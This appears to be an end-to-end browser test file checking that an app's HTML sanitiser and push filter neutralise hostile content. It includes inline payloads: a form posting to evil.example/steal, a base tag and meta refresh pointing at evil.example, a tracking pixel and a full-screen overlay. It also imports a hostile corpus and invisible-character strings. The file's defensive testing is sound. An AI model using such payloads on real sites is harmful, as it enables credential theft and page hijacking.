// Server HTML in the message detail goes through the app's one sanitiser and its links
// through the app; a push's texts reach the banner and the system notification through one
// filter; a toast takes no taps.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { DEMO_PASSWORD, DEMO_PHONE, E2E_URL, admin, launchBrowser, newPhone, open, screen, screenshot, signIn, type Phone } from './harness'
import { HOSTILE, INVISIBLE, INVISIBLE_TEXTS } from './sweep/corpus'

const WEB_SITE = 'https://www.vantorel.com'
/**
 * One browser serves all the groups below. Separation between tests comes from a new context for
 * each phone.
 */
let browser: Browser
/**
 * Filled by phone() and emptied before the next test starts. The contexts of the last test go when
 * the browser closes.
 */
const phones: Phone[] = []

beforeAll(async () => {
  browser = await launchBrowser()
})
afterAll(async () => {
  await browser?.close()
})
beforeEach(async () => {
  await admin.reset()
  // pop() takes the phone off the list before its context closes, so the loop ends even if the
  // list held several and no context is closed twice.
  while (phones.length) await phones.pop()!.context.close()
})

async function phone(): Promise<Phone> {
  const p = await newPhone(browser)
  // Listed before the routes and the script are set up, so the context is still closed if one of
  // those steps fails.
  phones.push(p)
  // Nothing leaves loopback; what the in-app browser is asked to open is recorded.
  await p.context.route((url) => !url.href.startsWith(E2E_URL), (route) => route.abort())
  // An init script runs ahead of the page's own code on every full load. The app therefore meets
  // the replaced window.open from the start, and the record begins empty again after a reload.
  await p.context.addInitScript(() => {
    const opened: unknown[][] = []
    ;(window as unknown as { __opened: unknown[][] }).__opened = opened
    // Returning null is also what a real window.open gives when 'noopener' is passed, so the
    // caller sees its usual result while no tab opens.
    window.open = (...args: unknown[]) => {
      opened.push(args)
      return null
    }
  })
  return p
}

describe('message content', () => {
  it('keeps no form, control or positioned layer, loads pictures only over https or from the service, and opens links through the app', async () => {
    const { page, context, consoleLines } = await phone()
    // Each entry breaks one rule and carries an id, so that the checks below can find what is left
    // of it.
    const content = [
      '<p id="text">Hello <b>there</b></p>',
      '<form id="form" action="https://evil.example/steal"><input autofocus name="p"><button>Go</button></form>',
      '<img id="plain" src="http://tracker.example/pixel.gif"><img id="secure" src="https://cdn.example/a.png" srcset="http://x.example/b.png 2x">',
      '<img id="service" src="/static/images/machine.png">',
      '<a id="outside" href="https://elsewhere.example/page" target="_top">outside</a>',
      `<a id="maker" href="${WEB_SITE}/help">maker</a>`,
      '<a id="relative" href="/pages/login/accountLogin">relative</a>',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
      '<div id="cover" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: red; color: blue">cover</div>',
    ].join('')
    // Playwright tries the route added last first, so this answer comes before the blocking route
    // set in phone(). It has to be in place before the message screen is opened.
    await context.route('**/v1/api/message/detail**', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 0, message: '', data: { id: 1, title: 'T', created_at: '2026-01-01', time: '', status: 1, content } }) }),
    )
    await signIn(page, DEMO_PHONE, DEMO_PASSWORD)
    await open(page, '/pages/mine/messageDetail?id=1')
    const box = screen(page).locator('[data-testid="message-content"]')
    // The harmless paragraph shows that the message was rendered. Without this wait the zero
    // counts below would also hold for an empty box.
    await box.locator('#text').waitFor()

    expect(await box.locator('form, input, button, base, meta').count()).toBe(0)
    // Nothing on the page may submit a form anywhere, sanitiser or not.
    expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toContain("form-action 'none'")
    // getAttribute waits for the element, so the picture itself must survive; a null result means
    // that its src alone was dropped.
    expect(await box.locator('#plain').getAttribute('src')).toBeNull()
    expect(await box.locator('#secure').getAttribute('src')).toBe('https://cdn.example/a.png')
    // The src of this picture is https and stays, but its srcset names an http address, so the
    // whole attribute has to go.
    expect(await box.locator('#secure').getAttribute('srcset')).toBeNull()
    // The service path comes out as a full address on the service, not relative to whatever page
    // shows the message.
    expect(await box.locator('#service').getAttribute('src')).toBe(`${E2E_URL}/static/images/machine.png`)
    expect(await box.locator('#outside').getAttribute('target')).toBeNull()
    // A style attribute removed altogether is as good as a filtered one, so null becomes an empty
    // string for the match below.
    const style = (await box.locator('#cover').getAttribute('style')) ?? ''
    expect(style).not.toMatch(/position|z-index|top|left/)
    const cover = (await box.locator('#cover').boundingBox())!
    const inner = (await box.boundingBox())!
    // A layer still fixed at top 0 would begin at the top of the window. Starting no higher than
    // the message box shows that it is back in the normal flow.
    expect(cover.y).toBeGreaterThanOrEqual(inner.y)
    await screenshot(page, 'richContent-messageDetail-zh')

    // Another site: the in-app browser (a new tab without a handle on the app); the app stays.
    await box.locator('#outside').click()
    // Compares the whole record: exactly one call with exactly these three arguments. A second
    // opening or a missing 'noopener' fails it.
    await expect.poll(() => page.evaluate(() => (window as unknown as { __opened: unknown[][] }).__opened)).toEqual([['https://elsewhere.example/page', '_blank', 'noopener']])
    expect(page.url()).toMatch(/\/pages\/mine\/messageDetail\?id=1$/)
    // A relative link points at the service, framed in the web view, never at the app's own login screen.
    await box.locator('#relative').click()
    await page.waitForURL(/\/pages\/common\/webView\?url=/)
    // The message also held a base element naming another host. The link resolving to the service
    // shows that this element had no say in it.
    expect(new URL(page.url()).searchParams.get('url')).toBe(`${E2E_URL}/pages/login/accountLogin`)
    expect(consoleLines.join('\n')).not.toContain('pageerror')
  })
})

describe('the hostile corpus in a message', () => {
  it('keeps nothing that runs or fetches: no custom property, no var(), no legacy URL attribute', async () => {
    const { page, context } = await phone()
    // The plain first paragraph marks the message as drawn, and all the payloads follow in a
    // single message, parted by rules.
    const content = '<p id="first">corpus</p>' + HOSTILE.join('<hr>')
    await context.route('**/v1/api/message/detail**', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 0, message: '', data: { id: 1, title: 'T', created_at: '2026-01-01', time: '', status: 1, content } }) }),
    )
    // Every payload names its effect after __pwned: a request for one is a fetch that got through.
    const fetched: string[] = []
    // Attached before sign-in and before the message opens, since a listener reports only the
    // requests made after it was added.
    page.on('request', (r) => {
      if (r.url().includes('__pwned')) fetched.push(r.url())
    })
    await signIn(page, DEMO_PHONE, DEMO_PASSWORD)
    await open(page, '/pages/mine/messageDetail?id=1')
    const box = screen(page).locator('[data-testid="message-content"]')
    await box.locator('#first').waitFor()
    const html = await box.innerHTML()
    // The match on 'background=' is aimed at the old HTML attribute; a plain background colour
    // inside a style, written with a colon, does not trip it.
    expect(html).not.toMatch(/__pwned|var\(|url\(|--p|background=/)
    // The same attributes are looked up as parsed elements too, so the result does not rest on how
    // innerHTML writes them out.
    expect(await box.locator('[style*="--"], [background], [lowsrc]').count()).toBe(0)
    expect(fetched).toEqual([])
    // Covers script that ran without fetching anything: a payload that set the global would leave
    // it defined here.
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
  })
})

describe('the hostile corpus in a push', () => {
  it('reaches the banner and the system notification with no direction or invisible character', async () => {
    const { page, context } = await phone()
    // The system notification as the page would show it, and a switch to hide the page.
    await context.addInitScript(() => {
      const w = window as unknown as { __shown: string[]; __hidden: boolean }
      w.__shown = []
      w.__hidden = false
      Object.defineProperty(document, 'visibilityState', { get: () => (w.__hidden ? 'hidden' : 'visible') })
      class ShownNotification {
        static permission = 'granted'
        static requestPermission = async () => 'granted'
        onclick = null
        constructor(title: string, options?: { body?: string }) {
          w.__shown.push(title, options?.body ?? '')
        }
        close() {}
      }
      ;(window as unknown as { Notification: unknown }).Notification = ShownNotification
    })
    await signIn(page, DEMO_PHONE, DEMO_PASSWORD)
    await expect.poll(async () => ((await (await fetch(`${E2E_URL}/__admin/installations?phone=${DEMO_PHONE}`)).json()) as string[]).length, { timeout: 15_000 }).toBe(1)
    const push = (title: string, body: string) =>
      fetch(`${E2E_URL}/__admin/push`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ phone: DEMO_PHONE, notice: { title, body, payload: '{}' } }) })

    const banner = page.locator('[data-testid="alert-banner"]')
    for (const [i, text] of INVISIBLE_TEXTS.entries()) {
      await push(`${i} ${text}`, text)
      await expect.poll(async () => ((await banner.count()) ? banner.innerText() : ''), { timeout: 10_000 }).toMatch(new RegExp(`^${i} `))
      expect(await banner.innerText()).not.toMatch(INVISIBLE)
    }
    await screenshot(page, 'zh_alertBanner_invisible')

    await page.evaluate(() => ((window as unknown as { __hidden: boolean }).__hidden = true))
    for (const text of INVISIBLE_TEXTS) await push(text, text)
    const shown = () => page.evaluate(() => (window as unknown as { __shown: string[] }).__shown)
    await expect.poll(async () => (await shown()).length, { timeout: 10_000 }).toBe(INVISIBLE_TEXTS.length * 2)
    for (const line of await shown()) expect(line).not.toMatch(INVISIBLE)
    expect(await shown()).toContain('Job finished: gnp.exe secret part.ctb')
  })
})

describe('update notes on the Mine tab', () => {
  it('go through the same sanitiser: no form or autofocus input survives, and a link leaves the app where it is', async () => {
    const { page, context } = await phone()
    const notes = '<p id="n">Fixes</p><form action="https://evil.example/"><input autofocus><button>OK</button></form><a id="away" href="https://evil.example/" target="_top">more</a>'
    await context.route('**/v1/api/member/index**', async (route) => {
      // The real reply is fetched and then altered, so the rest of the Mine tab gets the service's
      // own data.
      const res = await route.fetch()
      const body = await res.json()
      // Both language fields get the notes, so the test does not depend on which one is shown. A
      // reply without appVersion passes through with its data unchanged.
      if (body?.data?.appVersion) Object.assign(body.data.appVersion, { upgradeDetail_zh: notes, upgradeDetail_en: notes })
      // Passing the fetched response keeps its status and headers; the body alone is replaced.
      await route.fulfill({ response: res, body: JSON.stringify(body) })
    })
    await signIn(page, DEMO_PHONE, DEMO_PASSWORD)
    await open(page, '/pages/home/mine')
    await screen(page).getByText('版本更新').first().click()
    const sheet = page.locator('ion-modal.update-sheet .update-detail')
    await sheet.locator('#n').waitFor()
    expect(await sheet.locator('form, input, button').count()).toBe(0)
    expect(await sheet.locator('#away').getAttribute('target')).toBeNull()
    await sheet.locator('#away').click()
    // The same three arguments as for a link in a message, so both places open outside links in
    // the same way.
    await expect.poll(() => page.evaluate(() => (window as unknown as { __opened: unknown[][] }).__opened)).toEqual([['https://evil.example/', '_blank', 'noopener']])
    expect(page.url()).toMatch(/\/pages\/home\/mine$/)
  })
})

describe('toasts', () => {
  it('let a tap through to what lies under them', async () => {
    const { page } = await phone()
    await signIn(page, DEMO_PHONE, DEMO_PASSWORD)
    // Signing in brings up the toast under test, so nothing else has to be done to raise one.
    const wrapper = page.locator('ion-toast.app-toast').first()
    await wrapper.waitFor({ state: 'visible' })
    const hit = await page.evaluate(() => {
      const toast = document.querySelector('ion-toast.app-toast')!
      // The host element's own box is not the visible bubble, so the wrapper part inside the
      // shadow root is measured. The test point is its centre: x 20 and width 300 give 170.
      const part = toast.shadowRoot!.querySelector('[part="wrapper"]')!.getBoundingClientRect()
      // elementFromPoint passes over elements that take no pointer events, so it finds what a tap
      // would hit. For a hit inside a shadow root, document reports the host, which is why
      // closest('ion-toast') is enough.
      const under = document.elementFromPoint(part.x + part.width / 2, part.y + part.height / 2)
      return { visible: part.width > 0, onToast: !!under?.closest('ion-toast') }
    })
    // A bubble of zero width would make the second value meaningless, so its size is asserted
    // together with it.
    expect(hit).toEqual({ visible: true, onToast: false })
  })
})
